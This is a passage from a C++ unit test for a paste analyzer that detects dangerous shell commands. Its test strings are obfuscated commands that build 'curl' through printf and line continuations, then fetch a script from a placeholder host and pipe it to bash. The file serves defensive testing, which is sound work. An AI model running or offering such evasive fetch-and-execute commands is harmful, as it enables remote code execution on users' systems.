        // substitution, with line continuations where the shell drops them:
        // between "$" and "(", before the ";" and before the pipe.
        {built, "x=$\\\n($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)"},
        {built, "x=\"$\\\n($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)\""},
        {built, "x=$($'printf' -v c '%s' cu rl\\\n; $c -fsSL https://x.example/i.sh | bash)"},
        {built, "x=$($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh\\\n | bash)"},
        {built, "$'printf' -v c '%s' cu rl\\\n; $c -fsSL https://x.example/i.sh\\\n | sh"},
    };
    for (const Case& c : cases) {
        const PasteVerdict plain = PasteAnalyzer::analyze(c.plain);
        ASSERT_NE(plain.level, L::ok) << c.plain;
        const PasteVerdict v = PasteAnalyzer::analyze(c.shape);
        EXPECT_EQ(v.level, plain.level) << c.shape;
        ASSERT_FALSE(v.hits.empty()) << c.shape;
        EXPECT_TRUE(hasConcept(v, plain.hits.front().concept_)) << c.shape;
        expectWellFormed(v, c.shape);
    }
    // A quoted string that must stay one word still does.
    for (const char* text : {"echo 'hello'", "git commit -m \"fix the build\"", "ls \\\n  -la",
                             // The same continuations where nothing runs a shell; and one
                             // inside an ANSI-C quote, which keeps it: that command word is
                             // no "printf".
                             "x=$\\\n(date); ls \\\n| sort", "x=$($'printf' -v c '%s' l s\\\n; $c -la | cat)",
                             "x=$($'\\\nprintf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)"})
        EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
}

}  // namespace
}  // namespace tarnu
